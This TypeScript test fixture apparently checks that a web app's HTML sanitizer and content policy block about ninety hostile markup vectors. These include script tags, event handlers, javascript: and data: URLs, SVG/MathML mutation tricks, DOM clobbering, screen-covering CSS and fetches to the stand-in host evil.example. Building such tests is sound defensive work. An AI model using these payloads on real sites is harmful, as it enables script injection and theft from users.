/**
 * Known ways to make HTML run script, reach out, or escape its box. Each
 * vector that succeeded would set `window.__pwned` or ask for an address
 * containing "pwned".
 */
const S = 'window.__pwned=1';
const OUT = 'https://evil.example/pwned';

/**
 * What the page's policy reports of the corpus: a blocked handler or script names the
 * sentinel, a blocked address names the corpus's host. Such a violation is the policy
 * doing its work on the test's own markup (counted, not failed: fixtures.ts).
 */
export const injectedMarkup = /__pwned|evil\.example|pwned/;

export const hostileVectors: string[] = [
  // script elements
  `<script>${S}</script>`,
  `<script src="${OUT}.js"></script>`,
  `<SCRIPT>${S}</SCRIPT>`,
  `<scr<script>ipt>${S}</scr</script>ipt>`,
  `<script type="module">${S}</script>`,
  `<<script>${S};//<</script>`,
  // event handlers
  `<img src=x onerror="${S}">`,
  `<img src="x" onerror=${S}>`,
  `<IMG SRC=x OnErRoR="${S}">`,
  `<img src=x:alert(1) onerror=eval('${S}')>`,
  `<body onload="${S}">`,
  `<div onmouseover="${S}" style="width:100%;height:300px">hover</div>`,
  `<p onclick="${S}">tıkla</p>`,
  `<input autofocus onfocus="${S}">`,
  `<details open ontoggle="${S}">x</details>`,
  `<video src=x onerror="${S}"></video>`,
  `<audio src=x onerror="${S}"></audio>`,
  `<video><source onerror="${S}"></video>`,
  `<marquee onstart="${S}">x</marquee>`,
  `<select autofocus onfocus="${S}"></select>`,
  `<textarea autofocus onfocus="${S}"></textarea>`,
  `<keygen autofocus onfocus="${S}">`,
  `<div tabindex=1 autofocus onfocusin="${S}"></div>`,
  `<image src=x onerror="${S}">`,
  // javascript: and data: addresses
  `<a href="javascript:${S}">bağlantı</a>`,
  `<a href="JaVaScRiPt:${S}">bağlantı</a>`,
  `<a href="&#106;avascript:${S}">bağlantı</a>`,
  `<a href="java&#x09;script:${S}">bağlantı</a>`,
  `<a href=" javascript:${S}">bağlantı</a>`,
  `<a href="data:text/html,<script>${S}</script>">veri</a>`,
  `<a href="${OUT}" target="_blank">dışarı</a>`,
  `<img src="javascript:${S}">`,
  `<iframe src="javascript:${S}"></iframe>`,
  `<iframe src="data:text/html,<script>parent.${S}</script>"></iframe>`,
  `<object data="javascript:${S}"></object>`,
  `<embed src="data:text/html,<script>${S}</script>">`,
  `<form action="javascript:${S}"><button>Gönder</button></form>`,
  `<button formaction="javascript:${S}">Gönder</button>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${S}">`,
  `<base href="${OUT}/">`,
  `<link rel="stylesheet" href="${OUT}.css">`,
  `<link rel="import" href="${OUT}.html">`,
  // SVG and MathML
  `<svg onload="${S}"></svg>`,
  `<svg><script>${S}</script></svg>`,
  `<svg><a xlink:href="javascript:${S}"><text y="20">svg</text></a></svg>`,
  `<svg><animate onbegin="${S}" attributeName="x" dur="1s"/></svg>`,
  `<svg><foreignObject><img src=x onerror="${S}"></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${S}'/></svg>#x"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${S}"></style></mglyph></table></mtext></math>`,
  `<math href="javascript:${S}">math</math>`,
  `<svg><style><img src=x onerror="${S}"></style></svg>`,
  // malformed, nested and mutation tricks
  `<noscript><p title="</noscript><img src=x onerror=${S}>">`,
  `<p title="</p><img src=x onerror=${S}>">`,
  `<!--<img src="--><img src=x onerror=${S}//">`,
  `<xmp><img src=x onerror="${S}"></xmp>`,
  `<template><img src=x onerror="${S}"></template>`,
  `<iframe srcdoc="<script>parent.${S}</script>"></iframe>`,
  `<div id="app">gölge</div><form id="__pwned"></form>`,
  `<img name="cookie"><img name="getElementById">`,
  `<a id="__pwned" href="${OUT}">kanca</a>`,
  `<style>@import '${OUT}.css'; body{display:none}</style>`,
  // CSS that escapes its box or covers the screen
  `<div style="position:fixed;inset:0;z-index:2147483647;background:red">kaplama</div>`,
  `<div style="position:absolute;top:-500px;left:0;width:5000px;height:5000px;background:#f00">taşma</div>`,
  `<div class="ion-page" style="background:red">sayfa</div>`,
  `<div style="background:url('${OUT}.png')">arka plan</div>`,
  `<p style="width:10000px">çok geniş</p>`,
  `<img src="/wp-content/uploads/none.png" width="9999" height="9999">`,
  `<div style="transform:scale(50)">büyük</div>`,
  // iframes of unknown hosts, encoded variants
  `<iframe src="${OUT}"></iframe>`,
  `<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>`,
  `&lt;script&gt;${S}&lt;/script&gt;`,
  `%3Cscript%3E${S}%3C/script%3E`,
  `\\u003cscript\\u003e${S}\\u003c/script\\u003e`,
  `&amp;lt;img src=x onerror=${S}&amp;gt;`,
  `<a href="jav&#x0A;ascript:${S}">satır</a>`,
  `<a href="vbscript:${S}">vb</a>`,
  `<svg><a><animate attributeName="href" values="javascript:${S}"/><text y="20">animasyon</text></a></svg>`,
  // addresses that would be fetched by the browser itself
  `<table background="${OUT}.png"><tr><td>tablo</td></tr></table>`,
  `<input type="image" src="${OUT}.png">`,
  `<object data="${OUT}.html"></object>`,
  `<embed src="${OUT}.svg">`,
  `<link rel="prefetch" href="${OUT}">`,
  `<meta http-equiv="refresh" content="0;url=${OUT}">`,
  `<a ping="${OUT}" href="/">ping</a>`,
  `<iframe src="https://www.youtube.com@evil.example/embed/pwned"></iframe>`,
  `<iframe src="//evil.example/pwned"></iframe>`,
  // styles that mix kept and dropped properties, sizes given as attributes
  `<div style="COLOR:red; POSITION:FIXED; inset:0; z-index:99999">karışık stil</div>`,
  `<div style="color:red;background-color:expression(${S})">eski ifade</div>`,
  `<svg width="5000" height="5000"><rect width="5000" height="5000" fill="red"/></svg>`,
  `<table width="5000"><tr><td>çok geniş tablo</td></tr></table>`,
  `<pre>${'uzun-satır-'.repeat(200)}</pre>`,
];

/** Ordinary formatting that must survive next to the vectors. */
export const ordinaryMarkup =
  '<p class="ordinary">Normal paragraf <em>vurgulu</em> ve <strong>kalın</strong>.</p>' +
  '<ul class="ordinary-list"><li>birinci</li><li>ikinci</li></ul>';

/** All vectors in one fragment, each in its own paragraph, with ordinary formatting around. */
export function hostileFragment(): string {
  return ordinaryMarkup + hostileVectors.map((v) => `<div>${v}</div>`).join('') + ordinaryMarkup;
}

/** Media that must still show in a post's content: an image of the site, a video and a known video player. */
export const mediaMarkup =
  '<figure class="wp-block-image"><img class="ordinary-image" src="/wp-content/uploads/avatars/avatar-1.png" alt="Kombi" width="96" height="96"></figure>' +
  '<video class="ordinary-video" controls><source src="/wp-content/uploads/none.mp4" type="video/mp4"></video>' +
  '<iframe src="https://www.youtube.com/embed/kombi01" width="5000" height="300" ' +
  'sandbox="allow-top-navigation allow-popups allow-scripts allow-same-origin" allow="camera; microphone"></iframe>';

/** All vectors as one plain text (for fields shown as text: names, dates, titles, typed text). */
export function hostileText(): string {
  return hostileVectors.join(' ');
}
